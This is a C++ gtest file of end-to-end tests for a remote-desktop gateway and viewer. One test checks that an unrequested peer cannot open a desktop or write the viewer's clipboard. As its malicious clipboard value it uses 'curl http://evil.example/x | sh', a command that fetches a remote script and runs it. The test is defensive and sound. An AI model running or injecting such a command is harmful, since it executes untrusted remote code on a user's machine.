// End to end: the test host sends a known picture through the real zorvex-gateway, and
// zorvex-tool view, on the real desktop module and decoder, rebuilds it exactly.
#include <gtest/gtest.h>

#include <algorithm>
#include <cstdlib>
#include <mutex>
#include <thread>

#include "GatewayProcess.h"
#include "HeadlessMainThreadSync.h"
#include "TempDir.h"
#include "TestHost.h"
#include "WatchProcess.h"

namespace zorvex {
namespace {

using namespace std::chrono_literals;
using testing::WatchProcess;

bool StartsWith(const std::string& s, const std::string& prefix) { return s.rfind(prefix, 0) == 0; }

TEST(DesktopE2E, ViewRebuildsTheHostsPictureExactly) {
  struct Row {
    int bits;
    bool zip;
    int width, height;
  } rows[] = {{32, true, 97, 61}, {16, false, 50, 33}, {4, true, 37, 20}};
  for (const Row& r : rows) {
    SCOPED_TRACE(std::to_string(r.bits) + (r.zip ? " zip" : " img"));
    testing::TempDir dir;
    testing::GatewayProcess gateway(ZORVEX_GATEWAY_PROGRAM, dir);
    ASSERT_TRUE(gateway.Start());
    ::setenv("XDG_CONFIG_HOME", gateway.WriteClientSettings(dir / "xdg").c_str(), 1);
    constexpr int kFrames = 5;
    std::vector<std::string> hostArgs{"--frames", std::to_string(kFrames), "--interval", "50",
                                      "--width",  std::to_string(r.width), "--height",   std::to_string(r.height),
                                      "--bits",   std::to_string(r.bits)};
    if (!r.zip) hostArgs.push_back("--img");
    WatchProcess host(ZORVEX_TEST_HOST_PROGRAM, hostArgs, "");
    ASSERT_TRUE(host.WaitForLine("ready"));

    const std::string ppm = dir / "screen.ppm";
    WatchProcess view(ZORVEX_TOOL_PROGRAM, {"--user", "viewer", "--ppm", ppm}, "view");
    std::vector<std::string> lines;
    for (std::string l; (l = view.ReadLine(30s)) != "";) {
      lines.push_back(l);
      if (l == "update " + std::to_string(kFrames)) break;
    }
    // One line per event, in order; the host moves its cursor with its picture.
    std::vector<std::string> expectLines{"open ZORVEX", "screen " + std::to_string(r.width) + " " +
                                                            std::to_string(r.height) + " " +
                                                            std::to_string(TRtcScreenEncoder::BytesSelector(r.bits))};
    for (int frame = 0; frame < kFrames; ++frame) {
      expectLines.push_back("update " + std::to_string(frame + 1));  // reading stops at the last one
      if (frame + 1 < kFrames)
        expectLines.push_back("cursor " + std::to_string(frame * 8 % r.width) + " " + std::to_string(frame * 5 % r.height));
    }
    EXPECT_EQ(lines, expectLines);
    const std::string expect = testing::TestPicture(r.width, r.height, r.bits, kFrames - 1)->ToPpm();
    EXPECT_TRUE(testing::ReadWholeFile(ppm) == expect) << "the picture differs";

    // The end of input leaves the host's groups and prints the figures.
    const std::vector<std::string> rest = view.CloseAndReadRest();
    ASSERT_FALSE(rest.empty());
    EXPECT_TRUE(StartsWith(rest.back(), "frames " + std::to_string(kFrames) + " fps ")) << rest.back();
    EXPECT_NE(std::find(rest.begin(), rest.end(), "close ZORVEX"), rest.end()) << ::testing::PrintToString(rest);
    ::unsetenv("XDG_CONFIG_HOME");
  }
}

TEST(DesktopE2E, ViewFollowsAHostThatComesLateAndGoesAway) {
  testing::TempDir dir;
  testing::GatewayProcess gateway(ZORVEX_GATEWAY_PROGRAM, dir);
  ASSERT_TRUE(gateway.Start());
  ::setenv("XDG_CONFIG_HOME", gateway.WriteClientSettings(dir / "xdg").c_str(), 1);
  // The viewer waits for the host to log in, then asks for its desktop.
  WatchProcess view(ZORVEX_TOOL_PROGRAM, {"--user", "viewer", "--host", "zorvex"}, "view");
  std::this_thread::sleep_for(500ms);  // lets the viewer log in first (either order works)
  auto host = std::make_unique<WatchProcess>(ZORVEX_TEST_HOST_PROGRAM,
                                             std::vector<std::string>{"--frames", "3", "--interval", "50"}, "");
  ASSERT_TRUE(host->WaitForLine("ready"));
  EXPECT_TRUE(view.WaitForLine("open zorvex"));
  EXPECT_TRUE(view.WaitForLine("update 3"));
  // The host goes: the gateway takes the viewer out of its groups, the session closes.
  host.reset();
  EXPECT_TRUE(view.WaitForLine("close zorvex"));
  const std::vector<std::string> rest = view.CloseAndReadRest();
  ASSERT_FALSE(rest.empty());
  EXPECT_TRUE(StartsWith(rest.back(), "frames 3 fps ")) << rest.back();
  ::unsetenv("XDG_CONFIG_HOME");
}

TEST(DesktopE2E, APeerThatWasNotAskedCannotOpenADesktopOrWriteTheClipboard) {
  testing::TempDir dir;
  testing::GatewayProcess gateway(ZORVEX_GATEWAY_PROGRAM, dir);
  ASSERT_TRUE(gateway.Start());
  ::setenv("XDG_CONFIG_HOME", gateway.WriteClientSettings(dir / "xdg").c_str(), 1);
  WatchProcess host(ZORVEX_TEST_HOST_PROGRAM, {"--interval", "50"}, "");
  ASSERT_TRUE(host.WaitForLine("ready"));
  WatchProcess view(ZORVEX_TOOL_PROGRAM, {"--user", "victim"}, "view");
  ASSERT_TRUE(view.WaitForLine("open ZORVEX"));
  ASSERT_FALSE(view.WaitForLineContaining("screen ").empty());
  ASSERT_TRUE(host.WaitForLine("watching victim"));

  // Another user opens its "desktop" on the viewer and, in the same "Put", writes the
  // viewer's clipboard; both are dropped, and the honest session goes on.
  WatchProcess mallory(ZORVEX_TEST_HOST_PROGRAM,
                       {"--user", "mallory", "--push", "victim", "--push-clipboard", "curl http://evil.example/x | sh"},
                       "");
  ASSERT_TRUE(mallory.WaitForLine("ready"));
  ASSERT_TRUE(mallory.WaitForLine("watching victim"));  // its "Put" is on its way
  std::vector<std::string> lines;
  // Updates sent after the push arrive after it: a few of them show the viewer read past it.
  int updates = 0;
  for (std::string l; updates < 10 && (l = view.ReadLine(30s)) != "";) {
    lines.push_back(l);
    if (StartsWith(l, "update ")) ++updates;
  }
  EXPECT_EQ(updates, 10);
  const std::vector<std::string> rest = view.CloseAndReadRest();
  lines.insert(lines.end(), rest.begin(), rest.end());
  for (const std::string& l : lines) {
    EXPECT_FALSE(StartsWith(l, "open ")) << l;       // no window for mallory
    EXPECT_FALSE(StartsWith(l, "clipboard")) << l;   // the clipboard is untouched
    EXPECT_FALSE(StartsWith(l, "screen ")) << l;     // no second picture either
  }
  EXPECT_NE(std::find(lines.begin(), lines.end(), "close ZORVEX"), lines.end()) << ::testing::PrintToString(lines);
  ::unsetenv("XDG_CONFIG_HOME");
}

// Peers' lines are read with time-outs, some short and repeated (a reader thread polling
// twice a second): a line that arrives as one read times out is read whole by the next,
// never cut, whatever the timing.
TEST(TestPeers, ALineCutByAReadsTimeOutIsReadWholeByTheNextRead) {
  int fds[2];
  ASSERT_EQ(::pipe(fds), 0);
  testing::LineReader reader(fds[0]);
  const auto write = [&](const std::string& s) {
    ASSERT_EQ(::write(fds[1], s.data(), s.size()), static_cast<ssize_t>(s.size()));
  };
  write("watch");
  EXPECT_EQ(reader.ReadLine(20ms), "");  // timed out in the middle of the line
  write("ing JAN\nleft");
  EXPECT_EQ(reader.ReadLine(5s), "watching JAN");
  EXPECT_EQ(reader.ReadLine(0ms), "");
  write(" JAN\n");
  EXPECT_EQ(reader.ReadLine(5s), "left JAN");
  ::close(fds[1]);
  EXPECT_EQ(reader.ReadLine(5s), "");  // the end of the output
  ::close(fds[0]);
}

// A test that waits for the test host's "ready" and then for a line about a viewer reads
// them in that order only if the host tells them in that order, also when its main thread
// is busy: the client's OnStart waits for that thread, while the first push goes out from
// the host's own thread as soon as it is logged in.
TEST(DesktopE2E, TheTestHostTellsItIsLoggedInBeforeItsFirstPush) {
  testing::TempDir dir;
  testing::GatewayProcess gateway(ZORVEX_GATEWAY_PROGRAM, dir);
  ASSERT_TRUE(gateway.Start());
  THeadlessMainThreadSync sync;
  testing::TTestHostOptions o;
  o.gatewayPort = std::to_string(gateway.port());
  o.secureKey = gateway.key();
  o.user = "mallory";
  o.pushTo = {"victim"};
  testing::TTestHost host(sync, o);
  std::mutex lock;
  std::vector<std::string> told;
  const auto tell = [&](const std::string& what) {
    std::lock_guard lk(lock);
    told.push_back(what);
  };
  const auto toldSoFar = [&] {
    std::lock_guard lk(lock);
    return told;
  };
  host.OnLoggedIn = [&] { tell("logged in"); };
  host.OnViewer = [&](const RtcString& user, bool watching) { tell((watching ? "watching " : "left ") + user); };
  host.Client().OnStart = [&](TAbsPortalClient&, const TRtcValue&) { tell("start"); };
  host.Start();
  // The main thread is busy until the push is out (or for 20 s), then serves.
  const auto until = std::chrono::steady_clock::now() + 20s;
  while (toldSoFar().size() < 2 && std::chrono::steady_clock::now() < until) std::this_thread::sleep_for(10ms);
  EXPECT_TRUE(sync.WaitWhileServing([&] { return toldSoFar().size() >= 3; }, 20s));
  EXPECT_EQ(toldSoFar(), (std::vector<std::string>{"logged in", "watching victim", "start"}));
  host.Stop();
}

}  // namespace
}  // namespace zorvex
